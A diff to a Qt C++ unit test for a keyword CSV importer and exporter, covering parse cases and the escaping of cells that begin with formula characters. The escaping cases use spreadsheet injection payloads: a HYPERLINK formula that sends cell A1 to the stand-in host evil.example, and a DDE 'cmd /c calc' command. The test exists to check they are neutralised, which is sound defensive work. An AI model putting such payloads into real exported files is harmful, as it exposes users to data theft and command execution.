@@ -77,7 +77,7 @@ private slots:
         QTest::newRow("most keywords, repeats not counted") << most << QStringList{} << "";
         QTest::newRow("too many keywords") << (most + "one more\n") << QStringList{} << "import_error_too_many_keywords";
         QTest::newRow("quoted comma and line") << QByteArray("keyword,n\n\"a, b\",1\n\"c\nd\",2\n")
-                                               << QStringList{"a, b", "c\nd"} << "";
+                                               << QStringList{"a, b", "c d"} << "";
         QTest::newRow("keywords header") << QByteArray("Keywords\nx\n") << QStringList{}
                                          << "import_error_no_keyword_column";
         QTest::newRow("empty file") << QByteArray() << QStringList{} << "import_error_empty";
@@ -106,8 +106,8 @@ private slots:
     {
         QTest::addColumn<QString>("keyword");
         QTest::addColumn<QString>("written");
-        QTest::newRow("=") << QString(R"x(=hyperlink("http://evil.example/?"&a1,"click"))x")
-                           << QString(R"x("'=hyperlink(""http://evil.example/?""&a1,""click"")")x");
+        QTest::newRow("=") << QString("=hyperlink(\"http://evil.example/?\"&a1,\"click\")")
+                           << QString("\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"click\"\")\"");
         QTest::newRow("+") << "+cmd|' /c calc'!a0" << "'+cmd|' /c calc'!a0";
         QTest::newRow("- with more") << "-2+3+cmd" << "'-2+3+cmd";
         QTest::newRow("@") << "@sum(1+1)*cmd" << "'@sum(1+1)*cmd";
